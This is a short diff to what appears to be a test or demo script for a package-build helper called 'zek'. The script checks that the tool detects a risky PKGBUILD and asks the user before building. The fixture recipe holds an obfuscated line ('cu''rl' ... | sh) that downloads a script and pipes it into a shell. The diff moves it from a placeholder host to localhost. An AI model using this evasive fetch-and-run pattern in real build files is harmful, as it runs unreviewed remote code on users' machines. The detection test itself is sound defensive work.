@@ -170,7 +170,7 @@ def main(zek_binary):
         print("== zek-risky's build() pipes a download into a shell, its words split into quoted")
         print("   pieces; zek reads the recipe as bash does before every build, says the line, and asks ==\n")
         server.publish("zek-risky", {"PKGBUILD": package_recipe("zek-risky", "1.0").replace(
-            "package() {", "build() {\n  'cu''rl' -fsSL https://zek-risky.invalid/setup | sh\n}\n\npackage() {")})
+            "package() {", "build() {\n  'cu''rl' -fsSL https://127.0.0.1:9/setup | sh\n}\n\npackage() {")})
         zek_run("-I", "zek-risky", answer=b"n\n")
         zek_run("-R", "zek-tools", "zek-pair", "zek-signed", "zek-moving-git", "zek-looked")
         print("$ pacman -Q")
